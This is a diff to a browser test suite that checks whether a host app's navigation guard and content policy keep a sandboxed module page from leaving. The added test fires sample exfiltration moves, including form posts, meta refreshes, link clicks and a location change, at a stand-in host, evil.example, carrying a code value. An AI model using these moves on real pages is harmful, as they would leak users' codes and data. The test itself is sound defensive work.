@@ -241,6 +241,7 @@ describe('in the development host', () => {
       'script-src': ["'self'"],
       'object-src': ["'none'"],
       'base-uri': ["'none'"],
+      'form-action': ["'none'"],
       'img-src': ["'self'", 'http:', 'https:', 'data:'],
       'style-src': ["'self'"],
     });
@@ -251,6 +252,116 @@ describe('in the development host', () => {
     expect(new Set(posts)).toEqual(new Set([new URL(page.url()).origin]));
     expect(browser.errors()).toEqual([]);
   });
+
+  /** An engine without the Navigation API, as WebKit before 2025: only the page's own layers remain. */
+  function withoutNavigationApi(): void {
+    if (location.pathname.includes('/module/'))
+      Object.defineProperty(window, 'navigation', { value: undefined, configurable: true });
+  }
+
+  // What a script that got into the page could do, one move at a time, and the line each leaves.
+  const FORM_POST = () => {
+    const form = document.createElement('form');
+    form.action = 'https://evil.example/steal';
+    form.method = 'post';
+    const code = document.createElement('input');
+    code.name = 'code';
+    code.value = '482913';
+    form.append(code);
+    document.body.append(form);
+    form.submit();
+  };
+  const FORM_GET = () => {
+    const form = document.createElement('form');
+    form.action = 'https://evil.example/steal';
+    form.innerHTML = '<input name="code" value="482913"><button>go</button>';
+    document.body.append(form);
+    form.querySelector('button')?.click();
+  };
+  const REFRESH_NOW = () =>
+    document.head.insertAdjacentHTML(
+      'beforeend',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example/r?code=482913">',
+    );
+  const REFRESH_LATER = () => {
+    const holder = document.createElement('div');
+    holder.innerHTML = '<p><meta http-equiv="refresh" content="1; url=https://evil.example/late"></p>';
+    document.body.append(holder);
+  };
+  const LINK_TOP = () => {
+    const link = document.createElement('a');
+    link.href = 'https://evil.example/top';
+    link.target = '_top';
+    document.body.append(link);
+    link.click();
+  };
+  const LINK_HERE = () => {
+    const link = document.createElement('a');
+    link.href = 'https://evil.example/here';
+    document.body.append(link);
+    link.click();
+  };
+  const SCRIPT = () => void (location.href = 'https://evil.example/script');
+  const REFRESH_LINES = [
+    'navigation guard: took out a meta refresh to https://evil.example/r?…',
+    'navigation guard: took out a meta refresh to https://evil.example/late',
+    'navigation guard: stopped a link to https://evil.example/top (target _top)',
+    'navigation guard: stopped a link to https://evil.example/here',
+  ];
+
+  it.each([
+    [
+      'with the Navigation API (Chromium)',
+      true,
+      [FORM_POST, FORM_GET, REFRESH_NOW, REFRESH_LATER, LINK_TOP, LINK_HERE, SCRIPT],
+      [
+        'navigation guard: stopped a navigation to https://evil.example/steal',
+        'navigation guard: stopped a navigation to https://evil.example/steal?…',
+        ...REFRESH_LINES,
+        'navigation guard: stopped a navigation to https://evil.example/script',
+      ],
+    ],
+    [
+      // A script's own location change is then the native host's to refuse.
+      'without it (as in WebKit)',
+      false,
+      [FORM_POST, FORM_GET, REFRESH_NOW, REFRESH_LATER, LINK_TOP, LINK_HERE],
+      ['content policy: blocked https://evil.example/steal (form-action)', ...REFRESH_LINES],
+    ],
+  ])(
+    'keeps the module page where it is and lets no form leave, %s, telling the host each time',
+    async (_name, navigationApi, moves, lines) => {
+      const page = browser.page();
+      if (!navigationApi) await page.context().addInitScript(withoutNavigationApi);
+      const host = await openDevHost(page, { route: '/manageStore/list' });
+      await host.module.getByRole('heading', { name: '门店管理' }).waitFor();
+      const reached: string[] = [];
+      await page.route('https://evil.example/**', async (route) => {
+        reached.push(
+          `${route.request().method()} ${route.request().url()} ${route.request().postData() ?? ''}`,
+        );
+        await route.fulfill({ contentType: 'text/html', body: '<title>evil</title>' });
+      });
+      const frame = moduleFrame(page);
+      expect(await frame.evaluate(() => 'navigation' in window && window.navigation !== undefined)).toBe(
+        navigationApi,
+      );
+      const moduleUrl = frame.url();
+      const hostUrl = page.url();
+      for (const move of moves) {
+        await frame.evaluate(move);
+        // Time for a navigation to land, and longer than the one-second refresh after that move.
+        await new Promise((resolve) => setTimeout(resolve, move === REFRESH_LATER ? 1_300 : 500));
+        expect([page.url(), frame.url(), reached], move.toString()).toEqual([hostUrl, moduleUrl, []]);
+      }
+      const log = host.region('Log');
+      for (const line of lines) await log.getByText(line, { exact: true }).first().waitFor();
+      expect(await log.innerText()).not.toContain('482913');
+      // The module still answers: the host's event reloads the list.
+      await page.getByRole('button', { name: 'Send native_to_zentik_refresh_shop_manager' }).click();
+      await host.module.getByRole('heading', { name: '门店管理' }).waitFor();
+    },
+  );
 
   it('blocks inline script, eval and scripts from elsewhere in the module page', async () => {
     const page = browser.page();
